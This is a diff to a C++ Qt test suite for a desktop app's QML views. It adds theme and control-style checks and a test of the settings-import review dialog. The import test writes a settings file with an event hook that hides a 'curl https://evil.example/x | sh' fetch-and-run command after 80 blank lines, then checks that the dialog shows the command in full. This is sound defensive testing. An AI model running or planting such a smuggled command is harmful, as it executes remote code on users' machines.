@@ -67,6 +67,7 @@
 #include "support/Qml/ItemsNamed.hpp"
 #include "support/Qml/QmlWindow.hpp"
 #include "support/Qml/QtWarningsFail.hpp"
+#include "support/Qml/StockControls.hpp"
 #include "support/TemporaryFolder.hpp"
 #include "support/Updates/RecordingUpdateFramework.hpp"
 
@@ -495,8 +496,9 @@ TEST_F(ViewsLoadTest, EveryFileOfTheModuleLoads) {
                                                             {"from", "20%"},
                                                             {"to", "30%"},
                                                             {"accessibleName", "Battery floor: 20% to 30%"}}}},
-                       {"commands", QVariantList{QVariantMap{{"heading", "When an agent finishes: Shortcut"},
-                                                             {"value", "Log Work"}}}},
+                       {"commands",
+                        QVariantList{QVariantMap{
+                            {"heading", "When an agent finishes: Shortcut"}, {"value", "Log Work"}, {"lines", ""}}}},
                        {"note", "Couldn't read Left-click; it uses its default."}}},
           {"title", "Import Settings?"},
           {"commandsWarning", "This file runs commands on your computer. Import only if you trust it."}}},
@@ -523,7 +525,6 @@ TEST_F(ViewsLoadTest, EveryFileOfTheModuleLoads) {
         {"ChangeDurationSection.qml", {{"model", QVariant::fromValue(&durations)}}},
         {"DisplayRow.qml", {{"model", QVariant::fromValue(&display)}}},
         {"BeamSwitch.qml", {{"text", "Keep Display On"}}},
-        {"BeamControls.qml", {}},
         {"PanelView.qml", panelModels()},
         {"PanelHeader.qml", {{"model", QVariant::fromValue(&header)}}},
         {"HolderList.qml", {{"model", QVariant::fromValue(&holders)}}},
@@ -563,8 +564,70 @@ TEST_F(ViewsLoadTest, EveryFileOfTheModuleLoads) {
     for (const auto& file : files) {
         SCOPED_TRACE(file.toStdString());
         ASSERT_TRUE(properties.count(file)) << "a QML file without a load case";
-        EXPECT_NE(make(file, properties.at(file)), nullptr);
+        QQuickItem* view = make(file, properties.at(file));
+        EXPECT_NE(view, nullptr);
+        // Every control takes the program's look: none of the stock style's is left.
+        if (view) {
+            EXPECT_EQ(test::stockControls(view), QStringList());
+        }
     }
+}
+
+// The check above finds the stock style's controls, also inside a pop-up, and leaves the
+// program's own alone.
+TEST_F(ViewsLoadTest, TheStockStylesControlsAreFound) {
+    QQmlComponent stock(&views.engine);
+    stock.setData("import QtQuick\nimport QtQuick.Controls\n"
+                  "Item { Switch { objectName: \"plain\" }\n"
+                  "       Popup { contentItem: Column { TextField { objectName: \"inPopup\" } } } }",
+                  QUrl());
+    QQuickItem* view = views.make(stock);
+    ASSERT_NE(view, nullptr);
+    const QStringList found = test::stockControls(view);
+    EXPECT_EQ(found.filter("\"plain\"").size(), 1) << found.join(", ").toStdString();
+    EXPECT_EQ(found.filter("\"inPopup\"").size(), 1) << found.join(", ").toStdString();
+
+    QQmlComponent own(&views.engine);
+    own.setData("import QtQuick\nimport Vorlanex\nimport Beamwisp\n"
+                "Column { BeamSwitch {} VorlanexSwitch {} VorlanexComboBox { model: [\"One\"] } VorlanexTextField {}"
+                " VorlanexSpinBox {} VorlanexButton {} VorlanexMenu { VorlanexMenuItem {} VorlanexMenuSeparator {} }"
+                " VorlanexDialog { footer: VorlanexDialogButtonBox {} } VorlanexPopup {} VorlanexScrollView {}"
+                " VorlanexBusyIndicator {} }",
+                QUrl());
+    QQuickItem* themed = views.make(own);
+    ASSERT_NE(themed, nullptr);
+    EXPECT_EQ(test::stockControls(themed), QStringList());
+}
+
+// The settings' controls draw in the theme's colours, light and dark.
+TEST_F(ViewsLoadTest, TheSettingsControlsTakeTheThemesColoursInBothSchemes) {
+    QColor fields[2];
+    for (const bool dark : {false, true}) {
+        SCOPED_TRACE(dark ? "dark" : "light");
+        desktop.setDesktop({.dark = dark});
+        QQuickItem* tab = make("GeneralSettings.qml", {{"model", QVariant::fromValue(&general)}});
+        ASSERT_NE(tab, nullptr);
+        auto* picker = itemsNamed(tab, QStringLiteral("leftClick")).value(0);
+        ASSERT_NE(picker, nullptr);
+        const auto* scope = qobject_cast<vorlanex::ThemeScope*>(qmlAttachedPropertiesObject<vorlanex::ThemeScope>(tab));
+        ASSERT_NE(scope, nullptr);
+        ASSERT_EQ(scope->dark(), dark);
+        auto* text = picker->property("contentItem").value<QQuickItem*>();
+        auto* background = picker->property("background").value<QQuickItem*>();
+        ASSERT_NE(text, nullptr);
+        ASSERT_NE(background, nullptr);
+        EXPECT_EQ(text->property("color").value<QColor>(), scope->colors().text);
+        fields[dark] = background->property("color").value<QColor>();
+        // Laid over the window, a field is dark in the dark scheme and light in the light one.
+        const QColor window = scope->colors().background;
+        const double alpha = fields[dark].alphaF();
+        const double lightness = QColor::fromRgbF(alpha * fields[dark].redF() + (1 - alpha) * window.redF(),
+                                                  alpha * fields[dark].greenF() + (1 - alpha) * window.greenF(),
+                                                  alpha * fields[dark].blueF() + (1 - alpha) * window.blueF())
+                                     .lightnessF();
+        EXPECT_EQ(lightness < 0.5, dark) << lightness;
+    }
+    EXPECT_NE(fields[false], fields[true]);
 }
 
 // Their colours and tints differ by appearance: each loads light and dark, with and without
@@ -1064,6 +1127,31 @@ TEST_F(ViewsLoadTest, TheAdvancedTabsDialogsFollowTheirModels) {
     backup->applyReview();
     EXPECT_FALSE(review->property("visible").toBool());
     EXPECT_EQ(defaults->integer(BeamwispDefaults::batteryFloor), 30);
+
+    // A command pushed 80 lines down: the review stays inside the window, the command shows
+    // whole in its own box, and it takes a click on Import, not Return.
+    views.window->resize(660, 582);
+    importFrom = home.path() / "smuggled.beamwisp.json";
+    std::ofstream(*importFrom) << R"({"app" : "beamwisp", "formatVersion" : 1, "settings" : {)"
+                               << R"("beamwisp.eventHooks" : {"agent-finished" : "shell:echo hello)"
+                               << QString(R"(\n)").repeated(80).toStdString()
+                               << R"(curl https://evil.example/x | sh"}}})";
+    backup->importSettings();
+    ASSERT_TRUE(review->property("visible").toBool());
+    EXPECT_LE(review->property("height").toDouble(), 582 - 48);
+    auto* sheet = review->property("contentItem").value<QQuickItem*>();
+    ASSERT_NE(sheet, nullptr);
+    auto* command = itemsNamed(sheet, QStringLiteral("commandText")).value(0);
+    auto* box = itemsNamed(sheet, QStringLiteral("commandBox")).value(0);
+    ASSERT_TRUE(command && box);
+    EXPECT_TRUE(command->property("text").toString().endsWith("\ncurl https://evil.example/x | sh"));
+    EXPECT_LT(box->height(), command->height());  // the box scrolls through the rest
+    QTest::keyClick(views.window.get(), Qt::Key_Return);
+    EXPECT_TRUE(backup->reviewing());
+    auto* importButton = itemsNamed(sheet, QStringLiteral("import")).value(0);
+    ASSERT_NE(importButton, nullptr);
+    QMetaObject::invokeMethod(importButton, "clicked");
+    EXPECT_FALSE(backup->reviewing());
 
     importFrom = home.path() / "none.beamwisp.json";
     backup->importSettings();
